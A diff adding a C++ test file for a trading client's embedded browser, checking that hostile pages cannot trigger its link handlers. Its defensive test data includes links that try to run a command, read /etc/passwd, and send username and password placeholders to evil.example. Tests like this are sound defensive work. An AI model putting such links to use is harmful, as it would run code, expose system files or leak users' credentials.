@@ -1,0 +1,101 @@
+#include "data/info/WebPageUnit.h"
+#include "data/pages/unit/UnitTypes.h"
+#include "tests/data/info/LinkTrace.h"
+#include "tests/WebServer.h"
+#include "tests/WithBrowser.h"
+
+namespace
+{
+
+constexpr unsigned Patience = 60000;
+
+struct Browsing : LinkTrace
+{
+    Browsing()
+    {
+        window.Create("Window", "", WS_POPUP | WS_VISIBLE, { 0, 0, 600, 400 }, nullptr, 0);
+        browser.Create(WS_VISIBLE, window.GetClientRect(), &window, 1);
+        browser.onVetoed = [this, follow = browser.onVetoed](const BrowserLink& link) {
+            follow(link);
+            ++followed;
+        };
+    }
+
+    // A page that tries each link in a frame of its own.
+    static std::string Trying(const std::vector<std::string>& links)
+    {
+        std::string html = "<meta charset=gbk>";
+        for (const std::string& link : links)
+            html += "<iframe src=\"" + link + "\"></iframe>";
+        return html;
+    }
+    std::string Visit(const std::string& address, int links)
+    {
+        followed = 0;
+        browser.Navigate(address);
+        EXPECT_TRUE(robot.WaitUntil([&] { return followed >= links; }, Patience)) << address;
+        return Take();
+    }
+
+    CWnd window;
+    CWebBrowser2 browser;
+    int followed = 0;
+};
+
+TEST_F(Browsing, AHostilePageStartsNothingOrdersNothingAndLearnsNothing)
+{
+    TC_CallExtrenURL = [](const char*) { return Note("client"), 1; };
+    const std::vector<std::string> links = { "http://qzvwx.test/exe:/bin/touch param:/tmp/owned", "http://q.test/tlfinish_1",
+        "HTTP://QZVWX.TEST/localurl/etc/passwd", "http://q.test/localmht/etc/passwd",
+        "http://q.test/http://evil.example/?a=qzv_username&p=qzv_password", "http://qzv-notices.test/1",
+        "http://q.test/topic_" + std::string(10000, 'x'), "http://q.test/ZXG" };
+    CWebServer server(
+        [&](const std::string& path) { return CWebServer::Page(Trying(path == "/one" ? std::vector { links.back() } : links)); });
+    const int count = static_cast<int>(links.size());
+    EXPECT_EQ(Visit(server.Address("/"), count), "");
+
+    // Nor from inside a page of the installation, nor as a file that a host has sent.
+    files::Replace(g_strHomePath + "webs\\outer.htm", Trying({ server.Address("/") }));
+    EXPECT_EQ(Visit(g_strHomePath + "webs\\outer.htm", count), "");
+    files::Replace(g_strUserPath + "sent.htm", Trying(links));
+    EXPECT_EQ(Visit(g_strUserPath + "sent.htm", count), "");
+    EXPECT_EQ(Visit("http://q.test/ZXG", 1), "") << "as the address of a notice";
+
+    // The same kind of page is obeyed once the edition names its host.
+    Configure("Other", "TrustedLinkHosts", server.Address("").substr(std::size("http:/")));
+    EXPECT_EQ(Visit(server.Address("/one"), 1), "function 1,16");
+}
+
+TEST_F(Browsing, LinksOfTheInstallationArriveAsTheyWereWritten)
+{
+    const std::string file = g_strHomePath + "webs\\links.htm";
+    files::Replace(file, Trying({ "HTTP://QZVWX.TEST/topic_龙虎榜_2", "http://q.test/inhttp://a.cn/x?q=a%26b&v=##client_ver##" }));
+    Visit(file, 2);
+    EXPECT_EQ(TopicPageName, "龙虎榜_2");
+    EXPECT_EQ(WebInfoViewUrl, "http://a.cn/x?q=a%26b&v=5.81");
+}
+
+TEST_F(Browsing, AUnitFollowsItsInstrumentOnlyWhereTheAddressAsksForIt)
+{
+    CWebServer server([](const std::string&) { return CWebServer::Page("<link rel=icon href=data:,>page"); });
+    const UnitCreateBlock block { .Host = &window, .Type = WEB_UNIT, .Style = 1 };
+    CWebPageUnit unit(&block);
+    const auto show = [&](const char* code) {
+        unit.ProcessMsg(WM_UNIT_SETCODE, static_cast<WPARAM>(g_stockTable->GetCodeIndex(code, Shanghai)), 0);
+        unit.ProcessMsg(WM_UNIT_PLACE, MAKELPARAM(10, 20), MAKELPARAM(300, 200));
+        unit.ProcessMsg(WM_PAINT, 1, 0);
+        return unit.GetBrowser()->WaitUntilShown(Patience);
+    };
+    unit.SetUrl(server.Address("/!!xxxxxx"), false, false);
+    EXPECT_TRUE(show("600000") && show("601398"));
+    EXPECT_EQ(unit.GetBrowser()->GetClientRect().Size(), CSize(300, 184)) << "below its strip";
+    EXPECT_TRUE(window.GetDlgItem(CommandSetWebUrl));
+
+    unit.SetUrl(server.Address("/fixed"), true, false);
+    EXPECT_TRUE(show("600000") && show("601398"));
+    unit.SetUrl(g_strHomePath + "missing.htm", true, false);
+    EXPECT_TRUE(show("600000")) << "no error page";
+    EXPECT_EQ(server.GetPaths(), (std::vector<std::string> { "/sh600000", "/sh601398", "/fixed" }));
+}
+
+} // namespace
